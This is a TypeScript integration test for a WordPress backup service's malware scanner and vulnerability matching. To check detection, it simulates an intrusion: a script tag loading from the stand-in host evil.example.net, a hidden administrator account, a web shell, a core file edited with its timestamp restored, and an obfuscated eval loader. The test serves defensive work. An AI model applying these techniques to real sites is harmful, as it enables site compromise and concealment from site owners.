// The scan queue of the job service on a real site: Debian's WordPress on the harness MariaDB,
// served by the harness sshd, backed up through the service with its database dumped over
// SSH; every backup is scanned in its eight layers with the shipped YARA rules, the real
// clamd on the test signatures and the official checksums of a loopback HTTPS stand-in. The
// site is then attacked as an intruder would, and the next backup's scan must show it. Each
// scanned generation is matched at once against vulnerability data fetched beforehand from the
// loopback stand-in of the three sources.

import { randomBytes } from "node:crypto";
import { existsSync } from "node:fs";
import { mkdir, readFile, rename, rm, stat, utimes, writeFile } from "node:fs/promises";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { remoteDir, servers } from "../harness/servers.js";
import { dbTarget, giveAway, rootSql } from "../helpers/backupRun.js";
import { startTestClamd, WEB_SHELL, type TestClamd } from "../helpers/clamav.js";
import { addClient, addJob, addSftpServer, testService, until, type TestService } from "../helpers/service.js";
import { installWordPress, type WpSite } from "../helpers/wordpress.js";
import { startWpOrgStandIn, type WpOrgStandIn } from "../helpers/wpOrgStandIn.js";
import { startVulnSources } from "../helpers/vulnSources.js";
import { readJobState } from "../../src/main/engine/generations/jobState.js";
import { listGenerationNames } from "../../src/main/engine/generations/jobFolder.js";
import { ackKey, type ScanReport } from "../../src/main/scan/report.js";
import { rescheduleUnscanned } from "../../src/main/service/scan/index.js";
import { scanLogOf } from "../../src/main/engine/generations/scanLog.js";
import { VulnDb } from "../../src/main/vuln/db.js";
import { VULN_REPORT } from "../../src/main/vuln/stored.js";
import type { VulnReport } from "../../src/main/vuln/match.js";
import { targetKey } from "../../src/shared/paths.js";
import type { Job } from "../../src/shared/types.js";
import { runCleanup, scratchDir, type CleanupSteps } from "../helpers/cleanup.js";

const RUN = randomBytes(3).toString("hex");
const DB = `wpscan_${RUN}`;
const SHELL = "wp-content/uploads/2026/12/cache-helper.php";
const CORE = "wp-includes/class-wp-hook.php";
const PLUGIN_FILE = "wp-content/plugins/akismet/class.akismet-cache.php";
const OBFUSCATED = `<?php\n$k = "ba"."se"."64_decode";\n$c = $k("ZWNobyAiaGkiOw==");\n@eval(gzinflate(base64_decode("S0zOyC9QSEksSQQA")));\n@eval($c);\n`;

let t: TestService;
let site: WpSite;
let job: Job;
let key: string;
let dest: string;
let clamd: TestClamd;
let wporg: WpOrgStandIn;
let refreshes = 0;
const cleanup: CleanupSteps = [];

async function backupAndScan(): Promise<ScanReport> {
  const before = t.svc.owners.config.history.length;
  t.svc.handlers.runs.runNow(job.id);
  await until(() => t.svc.owners.config.history.length > before && t.svc.owners.config.history[0]!.status !== "running", "バックアップ", 120_000);
  const rec = t.svc.owners.config.history[0]!;
  expect(rec.status).toBe("success");
  const generation = path.basename(rec.generation!);
  await until(() => !t.svc.owners.scans.busy && t.svc.owners.scans.summary(job.id)?.generation === generation, "検査", 120_000);
  const report = await t.svc.handlers.scans.getScanReport(job.id);
  expect(report?.generation).toBe(generation);
  return report!;
}

beforeAll(async () => {
  const remote = await remoteDir("wpscan");
  const root = path.join(remote, "site");
  site = await installWordPress(root, { db: DB, prefix: "wps_" });
  cleanup.push(() => rootSql(`DROP DATABASE IF EXISTS \`${DB}\``));
  wporg = await startWpOrgStandIn(root, { version: "6.1.17", locale: "en_US", plugins: { akismet: "5.0.2" }, themes: { twentytwentythree: "1.0" } });
  cleanup.push(() => wporg.close());
  await giveAway(remote);
  key = targetKey(root);

  const work = await scratchDir(cleanup, "wpscan-");
  clamd = await startTestClamd(path.join(work, "clamd"));
  cleanup.push(() => clamd.stop());
  dest = path.join(work, "dest");
  await mkdir(dest);
  t = await testService({ wpChecksums: { sites: wporg.sites, trustedCa: [wporg.ca] } });
  await t.svc.handlers.settings.saveSettings({ ...t.svc.owners.config.cfg.settings, clamav: true, clamdSocket: clamd.socket });
  // The vulnerability data, fetched once into the service's data folder; the service itself stays offline.
  const vulnSrc = await startVulnSources(servers().ca);
  cleanup.push(() => vulnSrc.close());
  await new VulnDb({ dir: path.join(t.dir, "vuln"), wordfenceKey: () => vulnSrc.key, urls: vulnSrc.urls, ca: [vulnSrc.ca] }).update(true);
  await t.svc.handlers.update.setVulnKey(vulnSrc.key);
  await t.svc.owners.vuln.init();
  // The service never accepted the terms of use: its scans may match, but never fetch.
  const refresh = t.svc.owners.vuln.refresh.bind(t.svc.owners.vuln);
  t.svc.owners.vuln.refresh = (...a) => {
    refreshes++;
    return refresh(...a);
  };
  const client = await addClient(t.svc);
  const server = await addSftpServer(t.svc, client.id);
  job = await addJob(t.svc, server.id, dest, [root], { mode: "full", siteUrl: site.url, dbTargets: [dbTarget("db1", "ssh-mysqldump", [DB])] }, { db1: servers().mariadb.password });
}, 240_000);

afterAll(async () => {
  await t?.done();
  await runCleanup(cleanup);
});

describe("the scan queue on a real WordPress site", () => {
  let clean: ScanReport;

  it("scans the clean site's first generation in every layer, beside the generation, with nothing detected", async () => {
    clean = await backupAndScan();
    const genDir = path.join(t.svc.owners.folders.jobDir(job.id)!, clean.generation);
    for (const f of ["wp-inventory.json", "scan-index.json", "db-facts.json", "scan-report.json", "verify-report.json"]) expect(existsSync(path.join(genDir, f)), f).toBe(true);
    expect(clean.layers.L0.state).toBe("done");
    expect(clean.layers.L1).toEqual({ state: "done" });
    expect(clean.layers.L2).toEqual({ state: "skipped", note: "比較できる前の世代がありません" });
    for (const l of ["L3", "L4", "L5", "L6", "L7"] as const) expect(clean.layers[l].state, l).toBe("done");
    expect(clean.layers.L5.note).toContain("ClamAV");
    expect(clean.counts.dbs).toBe(1);
    expect(clean.counts.verified).toBeGreaterThan(1000);
    expect(clean.findings.filter((f) => f.severity === "detected")).toEqual([]);
    const summary = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.scan!;
    expect(summary).toMatchObject({ generation: clean.generation, detected: 0, incomplete: [] });
    expect(summary.unscanned).toBeUndefined();
    expect(t.calls.notify.filter((n) => n.title.includes("マルウェア"))).toEqual([]);
    expect(refreshes).toBe(0);
  }, 240_000);

  it("matches the scanned generation against the vulnerability data at once: its result, the job's summary, the scan log and one notice", async () => {
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const stored = JSON.parse(await readFile(path.join(dir, clean.generation, VULN_REPORT), "utf8")) as VulnReport;
    expect(stored.generation).toBe(clean.generation);
    const urgent = stored.findings.filter((f) => f.severity === "critical" || f.severity === "high");
    expect(stored.findings.some((f) => f.component.type === "plugin" && f.component.slug === "akismet")).toBe(true);
    expect(urgent.length).toBeGreaterThan(0);
    const vuln = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.vuln!;
    expect(vuln).toMatchObject({ generation: clean.generation, checked: true, critical: urgent.filter((f) => f.severity === "critical").length });
    const entry = scanLogOf(await readJobState(dir)).filter((e) => e.generation === clean.generation && e.scanned !== false).at(-1)!;
    expect(entry.vuln?.critical).toBe(vuln.critical);
    const notices = t.calls.notify.filter((n) => n.title.includes("既知の脆弱性"));
    expect(notices).toHaveLength(1);
    expect(notices[0]!.body).toContain(`（世代 ${clean.generation}）`);
    expect((await t.svc.handlers.vuln.getVulnReport(job.id))!.generation).toBe(clean.generation);
  });

  it("finds the intrusion of the next backup in its layers, pins, traces the last clean generation and notifies once", async () => {
    // The intruder: a web shell in uploads, a core file changed without changing its size or time, an obfuscated plugin file, a script in a post, a new administrator.
    await site.sql(`UPDATE wps_posts SET post_content = CONCAT(post_content, '<script src="https://evil.example.net/x.js"></script>') WHERE ID = 1`);
    await site.php(`wp_insert_user(['user_login' => 'support_x', 'user_pass' => 'pw-${RUN}', 'user_email' => 'x@evil.example.net', 'role' => 'administrator']);`);
    await mkdir(path.join(site.root, path.dirname(SHELL)), { recursive: true });
    await writeFile(path.join(site.root, SHELL), WEB_SHELL);
    const corePath = path.join(site.root, CORE);
    const st = await stat(corePath);
    const body = await readFile(corePath, "latin1");
    const i = body.indexOf("Plugin API");
    await writeFile(corePath, body.slice(0, i) + "Plugin APX" + body.slice(i + 10), "latin1");
    await utimes(corePath, st.atime, st.mtime);
    await writeFile(path.join(site.root, PLUGIN_FILE), OBFUSCATED);
    await giveAway(path.dirname(site.root));

    const r = await backupAndScan();
    const at = (rel: string) => r.findings.filter((f) => f.path === `${key}/${rel}`);
    // The official checksums class the core file modified; that weight alone makes its finding.
    expect(r.counts.modified).toBe(1);
    expect(at(CORE).map((f) => [f.id, f.severity, f.hits!.map((h) => h.id)])).toEqual([["l1.core-modified", "detected", ["l1.core-modified"]]]);
    expect(r.layers.L2.state).toBe("done");
    expect(r.counts.changed).toBeGreaterThanOrEqual(3);
    const shell = at(SHELL)[0]!;
    expect(shell).toMatchObject({ layer: "L3", severity: "detected" });
    const hitIds = shell.hits!.map((h) => h.id);
    expect(hitIds.some((h) => h.startsWith("clamav:"))).toBe(true);
    expect(hitIds.some((h) => h.startsWith("yara:"))).toBe(true);
    expect(at(PLUGIN_FILE)[0]!.hits!.map((h) => h.id)).toEqual(expect.arrayContaining(["l1.component-added", "php.eval-decode"]));
    const db = r.findings.filter((f) => f.path.startsWith(`${DB}:`));
    expect(db.some((f) => f.layer === "L6" && /evil\.example\.net/.test(f.reason) && /スクリプト/.test(f.reason))).toBe(true);
    expect(db.some((f) => f.layer === "L6" && f.reason.includes("support_x"))).toBe(true);
    expect(r.lastClean).toBe(clean.generation);

    const summary = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.scan!;
    expect(summary.detected).toBeGreaterThan(0);
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const pins = (await readJobState(dir)).pins;
    expect(pins[r.generation]).toMatchObject({ reason: "infected" });
    expect(pins[clean.generation]).toMatchObject({ reason: "clean" });
    const notices = t.calls.notify.filter((n) => n.title.includes("マルウェア・改ざんの疑いを検出しました"));
    expect(notices).toHaveLength(1);
    expect(notices[0]!.body).toContain(`最後に問題がなかった世代: ${clean.generation}`);
    expect(notices[0]!.body).toContain(SHELL);

    // The same detections in the next backup are not announced again.
    const again = await backupAndScan();
    expect(again.findings.some((f) => f.path === `${key}/${SHELL}` && f.severity === "detected")).toBe(true);
    expect(t.calls.notify.filter((n) => n.title.includes("マルウェア・改ざんの疑いを検出しました"))).toHaveLength(1);
    expect(await listGenerationNames(dir)).toHaveLength(3);
  }, 480_000);

  it("an acknowledged finding stays acknowledged until the file's content changes", async () => {
    const report = (await t.svc.handlers.scans.getScanReport(job.id))!;
    const shell = report.findings.find((f) => f.path === `${key}/${SHELL}`)!;
    const before = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.scan!.detected;
    await t.svc.handlers.scans.acknowledgeFinding(job.id, shell.id, shell.path, shell.sha256, true);
    const acked = (await t.svc.handlers.scans.getScanReport(job.id))!.findings.find((f) => f.path === shell.path)!;
    expect(acked.acknowledged).toBe(true);
    expect(t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.scan!.detected).toBe(before - 1);
    expect(Object.keys((await readJobState(t.svc.owners.folders.jobDir(job.id)!)).acks)).toContain(ackKey(shell));

    await writeFile(path.join(site.root, SHELL), WEB_SHELL + "// changed\n");
    const next = await backupAndScan();
    const changed = next.findings.find((f) => f.path === shell.path)!;
    expect(changed.sha256).not.toBe(shell.sha256);
    expect(changed.acknowledged).toBe(false);
  }, 240_000);

  it("a long path is acknowledged under the scan's own key; a key past the limit is refused and nothing changes", async () => {
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const long = `${key}/${"d".repeat(1500)}/x.php`;
    await t.svc.handlers.scans.acknowledgeFinding(job.id, "php.eval-post", long, "a".repeat(64), true);
    expect(Object.keys((await readJobState(dir)).acks)).toContain(ackKey({ id: "php.eval-post", path: long, sha256: "a".repeat(64) }));
    const count = Object.keys((await readJobState(dir)).acks).length;
    await expect(t.svc.handlers.scans.acknowledgeFinding(job.id, "php.eval-post", `${key}/${"d".repeat(2500)}`, undefined, true)).rejects.toThrow("長すぎる");
    expect(Object.keys((await readJobState(dir)).acks)).toHaveLength(count);
  });

  it("scans queued generations one after the other, never two at once", async () => {
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const names = await listGenerationNames(dir);
    const runs = (n: string) => readFile(path.join(dir, n, "scan-report.json"), "utf8").then((x) => (JSON.parse(x) as ScanReport).previous?.length ?? 0);
    const before = await Promise.all([runs(names[0]!), runs(names.at(-1)!)]);
    let most = 0;
    const watch = setInterval(() => {
      most = Math.max(most, Object.values(t.svc.owners.scans.view()).filter((v) => !("queued" in v)).length);
    }, 2);
    await t.svc.handlers.scans.scanNow(job.id, names[0]);
    await t.svc.handlers.scans.scanNow(job.id);
    expect(Object.keys(t.svc.handlers.state.getState().scanning)).toEqual([job.id]);
    await until(() => !t.svc.owners.scans.busy, "検査", 120_000);
    clearInterval(watch);
    expect(most).toBe(1);
    expect(await Promise.all([runs(names[0]!), runs(names.at(-1)!)])).toEqual(before.map((n) => Math.min(n + 1, 5)));
    // An older generation scanned last leaves the summary on the newest, which stays current.
    expect(t.svc.owners.scans.summary(job.id)).toMatchObject({ generation: names.at(-1) });
  }, 240_000);

  it("a cancelled scan leaves the earlier report untouched and no error; a destination gone during the scan ends it with the reason", async () => {
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const newest = (await listGenerationNames(dir)).at(-1)!;
    const reportFile = path.join(dir, newest, "scan-report.json");
    const before = await readFile(reportFile, "utf8");
    await t.svc.handlers.scans.scanNow(job.id);
    await t.svc.handlers.scans.cancelScan(job.id);
    await until(() => !t.svc.owners.scans.busy, "検査の中止");
    expect(await readFile(reportFile, "utf8")).toBe(before);
    expect(t.svc.owners.scans.summary(job.id)!.error).toBeUndefined();
    expect(t.svc.owners.scans.summary(job.id)!.unscanned).toBeUndefined();

    await t.svc.handlers.scans.scanNow(job.id);
    await until(() => (t.svc.owners.scans.view()[job.id] as { generation?: string } | undefined)?.generation === newest, "世代の選択");
    await rename(dest, `${dest}.away`);
    try {
      await until(() => !t.svc.owners.scans.busy, "検査の終わり");
    } finally {
      await rename(`${dest}.away`, dest);
    }
    expect(t.svc.owners.scans.summary(job.id)!.error).toMatch(new RegExp(`^${newest} の検査に失敗しました: 保存先が(利用できなくなりました|見つかりません)`));
    expect(await readFile(reportFile, "utf8")).toBe(before);
  }, 240_000);

  it("queues an unscanned newest generation again unless the user stopped the job's scans or scanning after backups is off", async () => {
    const newest = (await listGenerationNames(t.svc.owners.folders.jobDir(job.id)!)).at(-1)!;
    const markUnscanned = () => t.svc.owners.scans.setSummary(job.id, { ...t.svc.owners.scans.summary(job.id)!, unscanned: newest });
    markUnscanned();
    await t.svc.handlers.scans.cancelScan(job.id);
    rescheduleUnscanned(t.svc.owners);
    expect(t.svc.owners.scans.has(job.id)).toBe(false);
    await t.svc.handlers.settings.saveSettings({ ...t.svc.owners.config.cfg.settings, scanAfterBackup: false });
    t.svc.owners.scans.enqueue(job.id, "no-such-generation");
    await until(() => !t.svc.owners.scans.busy, "検査");
    markUnscanned();
    rescheduleUnscanned(t.svc.owners);
    expect(t.svc.owners.scans.has(job.id)).toBe(false);
    await t.svc.handlers.settings.saveSettings({ ...t.svc.owners.config.cfg.settings, scanAfterBackup: true });
    rescheduleUnscanned(t.svc.owners);
    expect(t.svc.handlers.state.getState().scanning[job.id]).toBeDefined();
    await until(() => !t.svc.owners.scans.busy, "検査");
    expect(t.svc.owners.scans.summary(job.id)).toMatchObject({ generation: newest });
    expect(t.svc.owners.scans.summary(job.id)!.unscanned).toBeUndefined();
  }, 120_000);

  it("refuses a scan request for an unknown job or generation, or one still being written", async () => {
    await expect(t.svc.handlers.scans.scanNow("nope")).rejects.toThrow("ジョブが見つかりません");
    await expect(t.svc.handlers.scans.scanNow(job.id, "2020-01-01_000000")).rejects.toThrow("世代が見つかりません");
    await expect(t.svc.handlers.scans.scanNow(job.id, "../x")).rejects.toThrow("世代が見つかりません");
    // A run works in "<name>.partial" until its generation is final: neither name may be scanned yet.
    const working = "2099-01-01_000000";
    const partial = path.join(t.svc.owners.folders.jobDir(job.id)!, `${working}.partial`);
    await mkdir(partial);
    try {
      for (const name of [working, `${working}.partial`]) await expect(t.svc.handlers.scans.scanNow(job.id, name)).rejects.toThrow("世代が見つかりません");
      expect(t.svc.owners.scans.busy).toBe(false);
      expect(existsSync(path.join(partial, "scan-report.json"))).toBe(false);
    } finally {
      await rm(partial, { recursive: true });
    }
  });

  it("a new generation whose scan is stopped is unscanned, and the job keeps the vulnerability result of the scanned one", async () => {
    const vulnBefore = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.vuln!;
    expect(vulnBefore).toBeDefined();
    const before = t.svc.owners.config.history.length;
    t.svc.handlers.runs.runNow(job.id);
    await until(() => t.svc.owners.config.history.length > before && t.svc.owners.config.history[0]!.status !== "running", "バックアップ", 120_000);
    const generation = path.basename(t.svc.owners.config.history[0]!.generation!);
    await until(() => t.svc.owners.scans.has(job.id), "検査の順番");
    await t.svc.handlers.scans.cancelScan(job.id);
    await until(() => !t.svc.owners.scans.busy, "検査の中止");
    const shown = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!;
    expect(shown.scan!.unscanned).toBe(generation);
    expect(shown.vuln).toMatchObject({ generation: vulnBefore.generation, critical: vulnBefore.critical });
  }, 240_000);

  it("a backup with scanning after backups off shows the job's vulnerability result as that of an older generation, the new one not matched", async () => {
    await t.svc.handlers.settings.saveSettings({ ...t.svc.owners.config.cfg.settings, scanAfterBackup: false });
    try {
      const vulnBefore = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!.vuln!;
      const before = t.svc.owners.config.history.length;
      t.svc.handlers.runs.runNow(job.id);
      await until(() => t.svc.owners.config.history.length > before && t.svc.owners.config.history[0]!.status !== "running" && t.svc.owners.runs.runningCount === 0, "バックアップ", 120_000);
      const generation = path.basename(t.svc.owners.config.history[0]!.generation!);
      expect(t.svc.owners.scans.busy).toBe(false);
      const shown = t.svc.handlers.state.getState().jobs.find((j) => j.id === job.id)!;
      expect(shown.scan!.unscanned).toBe(generation);
      expect(shown.vuln).toMatchObject({ generation: vulnBefore.generation, latestUnmatched: generation });
    } finally {
      await t.svc.handlers.settings.saveSettings({ ...t.svc.owners.config.cfg.settings, scanAfterBackup: true });
    }
  }, 240_000);

  it("protects the generation before a database lost tables once, tells the operator, and pins nothing when a newer generation was verified", async () => {
    const dir = t.svc.owners.folders.jobDir(job.id)!;
    const shrinkNotices = () => t.calls.notify.filter((n) => n.title.includes("DB のテーブルが減りました"));
    await site.sql(`CREATE TABLE wps_extra_${RUN} (id INT PRIMARY KEY)`);
    const more = await backupAndScan();
    // The web shell is still there: the generation was pinned as infected, and a pinned generation is left as it is.
    expect((await readJobState(dir)).pins[more.generation]).toMatchObject({ reason: "infected" });
    await t.svc.handlers.generations.setGenerationPin(job.id, more.generation, false);
    await site.sql(`DROP TABLE wps_extra_${RUN}`);
    const fewer = await backupAndScan();
    expect((await readJobState(dir)).pins[more.generation]).toMatchObject({ reason: "shrink", note: `DB が減る前の世代（${fewer.generation} で減少）` });
    const notices = shrinkNotices();
    expect(notices).toHaveLength(1);
    expect(notices[0]!.body).toMatch(new RegExp(`^世代 ${fewer.generation}: DB ${DB}: テーブル数が前回の (\\d+) から \\d+ に減っています\n減る前の世代 ${more.generation} を保護しました。意図した変更でなければ、復元を検討してください$`));

    // A later generation with the same tables is no shrink; rescanning the one that shrank, once a newer one was verified, pins nothing.
    await backupAndScan();
    await t.svc.handlers.generations.setGenerationPin(job.id, more.generation, false);
    await t.svc.handlers.scans.scanNow(job.id, fewer.generation);
    await until(() => !t.svc.owners.scans.busy, "検査", 120_000);
    expect((await readJobState(dir)).pins[more.generation]).toBeUndefined();
    expect(shrinkNotices()).toHaveLength(1);
  }, 480_000);
});
